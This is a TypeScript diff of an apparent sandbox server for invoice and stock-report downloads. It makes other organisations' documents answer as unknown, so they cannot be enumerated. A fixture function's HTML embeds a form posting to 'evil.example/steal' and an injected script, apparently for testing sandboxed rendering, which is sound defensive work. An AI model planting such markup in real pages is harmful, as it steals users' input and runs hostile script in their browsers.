@@ -233,8 +233,9 @@ function docRequest(req: SandboxRequest): Reply {
   const data = store(req.ctx.state);
   if (code === 'INV') {
     const org = data.invoices[fromNo];
-    if (org === undefined) return refused('No invoice found for this number');
-    if (!caller.staff && idText(org) !== caller.orgId) throw forbidden('The invoice of another organisation');
+    // Another organisation's invoice answers as an unknown number, so none can be counted.
+    if (org === undefined || (!caller.staff && idText(org) !== caller.orgId))
+      return refused('No invoice found for this number');
   } else if (!caller.staff && fromNo !== shipToCode(caller)) {
     throw forbidden('Documents are given for your own ship-to party code only');
   }
@@ -286,33 +287,29 @@ export function stockReportHtml(name: string): string {
   return `<!DOCTYPE html><html><head><title>${name}</title><style>td,th{border:1px solid #999;padding:4px}</style></head><body><h1>Stock report</h1><p>${name}</p><table><tr><th>Product</th><th>Stock (Kg/L)</th></tr><tr><td>Zyrex 50 EC</td><td>430</td></tr><tr><td>Kelvon 25 WG</td><td>120</td></tr></table><form action="https://evil.example/steal"><input name="q"></form><a href="https://evil.example/">Elsewhere</a><script>document.body.innerHTML='SCRIPT RAN';parent.postMessage('script-ran','*')</script></body></html>`;
 }
 
-function download(req: SandboxRequest): Reply {
-  const caller = callerOf(req);
-  const name = req.query.get('fileName') ?? '';
-  // A dispatch's invoice goes to the buyer and the order's territory staff.
+/** The file's bytes when the caller may read it; a file of another's answers as an unknown one. */
+function readableFile(req: SandboxRequest, caller: Caller, name: string): Buffer | undefined {
+  // A dispatch's invoice goes to those who act on its order.
   const invoice = invoiceAccess(caller, channelStore(req.ctx.state), name);
-  if (invoice) {
-    if (!invoice.allowed) throw forbidden('The document of another organisation');
-    return json(200, pdfDocument(name).toString('base64'));
-  }
-  const file = Object.hasOwn(store(req.ctx.state).files, name) ? store(req.ctx.state).files[name] : undefined;
-  if (!file) return text(404, 'File not found');
+  if (invoice) return invoice.allowed ? pdfDocument(name) : undefined;
+  const data = store(req.ctx.state);
+  const file = Object.hasOwn(data.files, name) ? data.files[name] : undefined;
+  if (!file) return undefined;
   const area: JsonMap = {
     Zone: file.Zone ?? null,
     Region: file.Region ?? null,
     Territory: file.Territory ?? null,
   };
-  if (file.kind === 'pdf' && !inScope(caller, { orgId: file.orgId, area })) {
-    throw forbidden('The document of another organisation');
-  }
-  if (
-    file.kind === 'html' &&
-    !caller.staff &&
-    !store(req.ctx.state).stockReports.some((row) => row.FileName === name && stockReportInScope(caller, row))
-  ) {
-    throw forbidden('The stock report of another plant');
-  }
-  const bytes = file.kind === 'pdf' ? pdfDocument(name) : Buffer.from(stockReportHtml(name), 'utf8');
+  if (file.kind === 'pdf')
+    return inScope(caller, { orgId: file.orgId, area }) ? pdfDocument(name) : undefined;
+  const own = data.stockReports.some((row) => row.FileName === name && stockReportInScope(caller, row));
+  return own ? Buffer.from(stockReportHtml(name), 'utf8') : undefined;
+}
+
+function download(req: SandboxRequest): Reply {
+  const caller = callerOf(req);
+  const bytes = readableFile(req, caller, req.query.get('fileName') ?? '');
+  if (!bytes) return text(404, 'File not found');
   return json(200, bytes.toString('base64'));
 }
 
